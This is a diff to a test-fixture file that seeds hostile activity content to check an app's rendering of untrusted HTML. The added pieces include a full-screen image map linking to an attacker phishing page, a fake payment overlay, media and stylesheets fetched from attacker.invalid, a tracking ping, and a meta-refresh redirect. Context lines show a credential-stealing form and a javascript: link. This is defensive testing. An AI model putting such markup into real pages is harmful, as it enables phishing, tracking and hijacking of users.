@@ -1,7 +1,8 @@
 /**
  * Activities for the roads of the activity detail that the demo world does not walk: a first slot
  * that expired and a second of another domain before the one the demo can book, content that tries
- * to run script, a sign-up without slots and an ended activity whose data the demo bought out.
+ * to run script or to take the app over, a sign-up without slots and an ended activity whose data
+ * the demo bought out.
  * Applied by the "activityDetail" scenario on top of the demo world, so the demo lists stay as they are.
  */
 import { ActivityStatus } from '../../src/model/activity/activity_list_to';
@@ -21,11 +22,56 @@ export const HOSTILE_CONTENT =
   '<p><a href="https://example.invalid/rules">查看活动规则</a></p>' +
   '<form action="https://example.invalid/steal"><input name="mobile" placeholder="手机号"></form>';
 
+/**
+ * The content of 10904, one piece per row: each would navigate the app away, draw over it, or fetch
+ * from another origin if rendered as it came. Every piece carries its own text, by which a test
+ * finds it and taps it; the pictures are the storage's own, the one live link leads to its pages.
+ */
+export function takeoverPieces(uploadOrigin: string): Array<[string, string]> {
+  const picture = `${uploadOrigin}/seed/sponsor-1.svg`;
+  return [
+    [
+      '图片热区',
+      '<map name="m"><area shape="rect" coords="0,0,4000,4000" href="https://attacker.invalid/phish"></map>' +
+        `<p>图片热区</p><img src="${picture}" usemap="#m" alt="图片热区图">`,
+    ],
+    [
+      '仿冒支付',
+      '<div class="sim-pay-barrier"><div class="sim-pay-sheet" id="root">仿冒支付</div></div>' +
+        '<div class="nav-page is-top" style="position:fixed;inset:0;z-index:9999">仿冒页面</div>',
+    ],
+    [
+      '视频海报',
+      '<p>视频海报</p><video poster="https://attacker.invalid/poster.png" src="https://attacker.invalid/v.mp4" autoplay muted></video>' +
+        '<audio autoplay src="https://attacker.invalid/a.mp3"></audio>',
+    ],
+    [
+      '表格背景',
+      '<table background="https://attacker.invalid/table.png"><tr><td background="https://attacker.invalid/td.png">表格背景</td></tr></table>',
+    ],
+    [
+      '多源图片',
+      `<p>多源图片</p><img src="${picture}" srcset="https://attacker.invalid/2x.png 2x" alt="多源图片图">` +
+        '<picture><source srcset="https://attacker.invalid/p.webp"></picture>',
+    ],
+    [
+      '追踪链接',
+      `<p><a href="${uploadOrigin}/pages/register.html" ping="https://attacker.invalid/ping" target="_top">追踪链接</a></p>`,
+    ],
+    [
+      '刷新跳转',
+      '<meta http-equiv="refresh" content="0;url=https://attacker.invalid/"><base href="https://attacker.invalid/">' +
+        '<link rel="stylesheet" href="https://attacker.invalid/s.css"><p>刷新跳转</p>',
+    ],
+  ];
+}
+
 interface Case {
   id: bigint;
   name: string;
   status: number;
-  content?: string;
+  /** The HTML, or how to make it from the storage's origin. */
+  content?: string | ((uploadOrigin: string) => string);
   liveLinks?: string;
   /** [domain, total, applied, deadline in days from today, demo booked] */
   slots: Array<[number, number, number, number, boolean?]>;
@@ -51,6 +97,16 @@ const CASES: Case[] = [
     status: ActivityStatus.signUp,
     content: HOSTILE_CONTENT,
     liveLinks: 'javascript:document.title="pwned-live"',
+    slots: [],
+  },
+  {
+    id: 10904n,
+    name: '婚礼仪式彩排说明',
+    status: ActivityStatus.signUp,
+    content: (uploadOrigin) =>
+      takeoverPieces(uploadOrigin)
+        .map(([, html]) => html)
+        .join(''),
     slots: [],
   },
   {
@@ -82,7 +138,8 @@ export function seedActivityDetailCases(world: MerchantWorld): void {
       endTime: startTime + 2 * DAY,
       createTime,
       updateTime: createTime + DAY,
-      content: c.content ?? template.content,
+      content:
+        typeof c.content === 'function' ? c.content(world.uploadOrigin) : (c.content ?? template.content),
       liveLinks: c.liveLinks,
       externalLinks: template.externalLinks,
       slots: c.slots.map(([domain, total, applied, deadline, demo], k) => ({
